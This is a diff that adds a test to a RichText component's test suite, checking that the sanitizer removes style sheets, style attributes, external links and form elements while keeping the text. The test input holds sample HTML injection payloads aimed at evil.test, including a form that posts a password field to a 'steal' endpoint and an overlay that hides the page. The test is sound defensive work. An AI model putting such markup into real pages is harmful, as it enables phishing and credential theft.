@@ -20,6 +20,20 @@ describe('RichText', () => {
     expect(w.text()).not.toContain('window.__x');
   });
 
+  it('drops style sheets, style attributes and form elements, keeping their text where it is content', () => {
+    const html =
+      '<style>body{display:none} @import url(http://evil.test/x.css);</style><p style="position:fixed;inset:0;background:url(http://evil.test/t.png)">条款</p>' +
+      '<form action="http://evil.test/steal"><input name="password"><textarea>备注</textarea><select><option>甲</option></select><button>提交</button></form>' +
+      '<link rel="stylesheet" href="http://evil.test/a.css"><span style="color:red">红</span>';
+    const root = mount(RichText, { props: { html }, attachTo: document.body }).element as HTMLElement;
+    for (const tag of ['style', 'link', 'form', 'input', 'textarea', 'select', 'option', 'button'])
+      expect(root.querySelector(tag), tag).toBeNull();
+    expect(root.querySelectorAll('[style]')).toHaveLength(0);
+    expect(root.innerHTML).not.toContain('evil.test');
+    expect(root.querySelector('p')?.textContent).toBe('条款');
+    expect(root.querySelector('span')?.textContent).toBe('红');
+  });
+
   it('follows a change of its content and shows nothing for none', async () => {
     const w = mount(RichText, { props: { html: '<p>一</p>' } });
     await w.setProps({ html: '<h3>二</h3>' });
